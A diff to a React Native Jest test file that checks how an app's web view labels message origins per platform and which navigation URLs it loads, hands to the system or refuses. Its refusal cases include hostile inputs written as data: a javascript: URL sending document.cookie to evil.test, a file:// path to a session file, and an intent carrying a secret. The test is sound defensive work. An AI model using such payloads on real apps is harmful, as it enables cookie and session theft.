@@ -1,5 +1,6 @@
 import { act, render } from '@testing-library/react-native';
 import React, { createRef } from 'react';
+import { Linking, Platform } from 'react-native';
 
 import { AppWebView } from '../AppWebView';
 import type { AppWebViewHandle } from '../types';
@@ -36,11 +37,17 @@ const call = (prop: string, event: unknown) =>
     (mockStub.props[prop] as (event: unknown) => void)(event);
   });
 
+const setPlatform = (os: string) => Object.defineProperty(Platform, 'OS', { configurable: true, get: () => os });
+const platformAtStart = Platform.OS;
+
+let warnings: jest.SpyInstance;
 beforeEach(() => {
   mockStub.injectJavaScript.mockClear();
   mockStub.postMessage.mockClear();
-  jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+  warnings = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+  jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
 });
+afterEach(() => setPlatform(platformAtStart));
 afterEach(() => jest.restoreAllMocks());
 
 describe('the web view of Android and iOS', () => {
@@ -55,15 +62,71 @@ describe('the web view of Android and iOS', () => {
     expect(onLoadEnd.mock.calls).toEqual([[{ url: PAGE, success: true }], [{ url: PAGE, success: false }]]);
   });
 
-  it("passes each message on with the posting page's origin and address", async () => {
+  it.each([
+    [
+      'iOS: the address of the frame that posted',
+      'ios',
+      'https://Elsewhere.test:443/x?y',
+      { origin: 'https://elsewhere.test', sender: { kind: 'frame', url: 'https://Elsewhere.test:443/x?y' } },
+    ],
+    [
+      "Android's message listener: the posting frame's origin alone",
+      'android',
+      'https://web.tavro.test',
+      { origin: 'https://web.tavro.test', sender: { kind: 'frameOrigin' } },
+    ],
+    [
+      "Android's message listener: a frame of an opaque origin",
+      'android',
+      'null',
+      { origin: '', sender: { kind: 'frameOrigin' } },
+    ],
+    [
+      "an old Android WebView: the top page's address, whichever frame posted",
+      'android',
+      'https://web.tavro.test/web/driver/addBankAccount',
+      {
+        origin: 'https://web.tavro.test',
+        sender: { kind: 'topPage', url: 'https://web.tavro.test/web/driver/addBankAccount' },
+      },
+    ],
+    [
+      'an old Android WebView on a page at the site root',
+      'android',
+      'https://web.tavro.test/',
+      { origin: 'https://web.tavro.test', sender: { kind: 'topPage', url: 'https://web.tavro.test/' } },
+    ],
+  ])('reads a message by what its address says on %s', async (_case, os, url, named) => {
+    setPlatform(os);
     const onMessage = jest.fn();
     await render(<AppWebView source={{ uri: PAGE }} onMessage={onMessage} />);
-    await call('onMessage', nativeEvent({ data: '{"type":"AUTH_SOCIAL"}', url: 'https://Elsewhere.test:443/x?y' }));
-    expect(onMessage).toHaveBeenCalledWith({
-      data: '{"type":"AUTH_SOCIAL"}',
-      origin: 'https://elsewhere.test',
-      url: 'https://Elsewhere.test:443/x?y',
-    });
+    await call('onMessage', nativeEvent({ data: '{"type":"AUTH_SOCIAL"}', url }));
+    expect(onMessage).toHaveBeenCalledWith({ data: '{"type":"AUTH_SOCIAL"}', ...named });
+  });
+
+  it.each<[string, string, boolean, string[]]>([
+    ['a web page', 'https://training.tavro.test/course?id=7', true, []],
+    ['a plain web page', 'http://training.tavro.test/', true, []],
+    ['a blank frame of the page', 'about:blank', true, []],
+    ['a call', 'tel:+12145550123', false, ['tel:+12145550123']],
+    ['a text message', 'sms:+12145550123', false, ['sms:+12145550123']],
+    ['an e-mail', 'MAILTO:dispatch@tavro.test', false, ['mailto:dispatch@tavro.test']],
+    ['a dialler code', 'tel:*#06#', false, []],
+    ['an Android intent', 'intent://pay?secret=1#Intent;scheme=upi;package=com.bank;end', false, []],
+    ['the app store', 'market://details?id=com.example&referrer=secret', false, []],
+    ['a local file', 'file:///data/data/com.tavro/shared_prefs/session.xml', false, []],
+    ['a script', 'javascript:fetch("https://evil.test?c="+document.cookie)', false, []],
+    ['another app', 'whatsapp://send?text=secret', false, []],
+    ['inline data', 'data:text/html;base64,PHNjcmlwdD4=', false, []],
+  ])('decides the load of %s itself', async (_case, url, loads, handedOn) => {
+    await render(<AppWebView source={{ uri: PAGE }} />);
+    // Nothing is left to the library's own list, which hands what it refuses to the system.
+    expect(mockStub.props.originWhitelist).toEqual(['*']);
+    expect(mockStub.props.setSupportMultipleWindows).toBe(false);
+    const decide = mockStub.props.onShouldStartLoadWithRequest as (request: unknown) => boolean;
+    expect(decide({ ...nativeEvent({ url }).nativeEvent, isTopFrame: true, navigationType: 'click' })).toBe(loads);
+    expect(jest.mocked(Linking.openURL).mock.calls.map(([opened]) => opened)).toEqual(handedOn);
+    expect(warnings.mock.calls.flat().join('\n')).not.toMatch(/secret|cookie|referrer/);
   });
 
   it('opens no message channel to a page nobody listens to, and hands the early script and privacy on', async () => {
